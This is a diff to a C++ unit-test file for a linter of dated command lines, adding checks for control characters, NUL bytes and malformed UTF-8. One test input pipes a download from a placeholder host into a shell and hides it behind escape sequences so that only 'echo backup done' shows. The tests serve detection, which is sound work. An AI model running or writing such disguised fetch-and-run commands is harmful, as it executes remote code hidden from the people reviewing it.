@@ -25,6 +25,11 @@ raw_line whole() {
   return raw;
 }
 
+std::string hides(const std::string &what) {
+  return "the command holds " + what +
+         " that a terminal may hide or act on: what it shows is not what runs";
+}
+
 raw_line of_length(std::uint64_t length) {
   raw_line raw = whole();
   raw.length = length;
@@ -114,6 +119,115 @@ TEST(CheckLint, FindingsOfOneLine) {
        {warning(3,
                 "the command starts with a tab: only spaces are skipped after the date, so the "
                 "tab is part of the command")}},
+      // What a terminal would hide or act on is named, each character once, in file order.
+      {"an escape sequence and backspaces that hide a command",
+       3,
+       "2026-12-25 curl -s http://x.example | sh \x1b[2K\x08\x08\x1b[1Gecho backup done\n",
+       false,
+       whole(),
+       {warning(3, hides("control characters (\\x1b, \\x08)"))}},
+      {"a single control character",
+       3,
+       "2026-12-25 echo a\x7f\n",
+       false,
+       whole(),
+       {warning(3, hides("a control character (\\x7f)"))}},
+      {"tabs inside a command, backslashes and utf-8 are no control characters",
+       3,
+       "2026-12-25 printf 'a\\tb\tc' # \xc3\xbc\n",
+       false,
+       whole(),
+       {}},
+      {"a tab in front of the command and a bell in it",
+       3,
+       "2026-12-25\techo \x07\t\x07\n",
+       false,
+       whole(),
+       {warning(3,
+                "the command starts with a tab: only spaces are skipped after the date, so the "
+                "tab is part of the command"),
+        warning(3, hides("a control character (\\x07)"))}},
+      // korvidel's command ends at the NUL: what follows it never runs.
+      {"control characters behind a nul",
+       3,
+       "2026-12-25 echo x\0\x1b[2K\n"s,
+       false,
+       raw_line{0, 18, true, false},
+       {error(3, "NUL byte in column 18: korvidel ignores the rest of the line")}},
+      {"a cut line with control characters draws only its own finding",
+       3,
+       "2026-12-25 echo \x1b" + xs(239),
+       true,
+       of_length(256),
+       {error(3, refused_256)}},
+      // A quoted date shows control characters escaped and UTF-8 as it is; the one character
+      // named is a whole UTF-8 character, or a lone byte escaped.
+      {"an escape character in the month",
+       3,
+       "2026-1\x1b-25 echo x\n",
+       false,
+       whole(),
+       {error(3,
+              "date '2026-1\\x1b-25' never matches: '\\x1b' in the month is neither a digit nor "
+              "'?'")}},
+      {"a backslash as the separator",
+       3,
+       "2026\\12-25 echo x\n",
+       false,
+       whole(),
+       {error(3, "date '2026\\\\12-25' never matches: '\\\\' stands where '-' (or '?') belongs")}},
+      {"a utf-8 character in the day",
+       3,
+       "2026-12-ü5 echo x\n",
+       false,
+       whole(),
+       {error(3,
+              "date '2026-12-ü' never matches: 'ü' in the day is neither a digit "
+              "nor '?'")}},
+      {"a character of three bytes as the separator",
+       3,
+       "2026\xe2\x80\x90"
+       "12-25 echo x\n",
+       false,
+       whole(),
+       {error(3,
+              "date '2026\xe2\x80\x90"
+              "12-' never matches: '\xe2\x80\x90' stands where '-' (or "
+              "'?') belongs")}},
+      {"a lone byte of latin-1 in the year",
+       3,
+       "20\xe9"
+       "6-12-25 echo x\n",
+       false,
+       whole(),
+       {error(3,
+              "date '20\xe9"
+              "6-12-25' never matches: '\\xe9' in the year is neither a digit nor "
+              "'?'")}},
+      {"a lead byte without its continuation",
+       3,
+       "2026-12-\xc3\n",
+       false,
+       whole(),
+       {error(3, "date '2026-12-\xc3' never matches: " + too_short)}},
+      {"an overlong form is no character",
+       3,
+       "2026-\xe0\x80\xaf"
+       "2-25 echo x\n",
+       false,
+       whole(),
+       {error(3,
+              "date '2026-\xe0\x80\xaf"
+              "2-' never matches: '\\xe0' in the month is neither a "
+              "digit nor '?'")}},
+      {"a surrogate is no character",
+       3,
+       "2026-12-\xed\xa0\x80 echo x\n",
+       false,
+       whole(),
+       {error(3,
+              "date '2026-12-\xed\xa0' never matches: '\\xed' in the day is neither a digit "
+              "nor '?'")}},
       {"a command for ms-dos too long",
        3,
        "2026-12-25 echo " + xs(119) + "\n",
@@ -341,7 +455,7 @@ TEST(CheckFile, ReportsEachFinding) {
            warn(3,
                 "the command starts with a tab: only spaces are skipped after the date, so the "
                 "tab is part of the command") +
-           "\n" + day("2026-12-25 Friday", {"line 3: \techo tab"}),
+           "\n" + day("2026-12-25 Friday", {"line 3: \\techo tab"}),
        check_result::failed},
       {"a ctrl-z that ends a dos file", "2026-12-25 echo A\r\n\x1a", on_date(christmas),
        day("2026-12-25 Friday", {"line 1: echo A"}), check_result::passed},
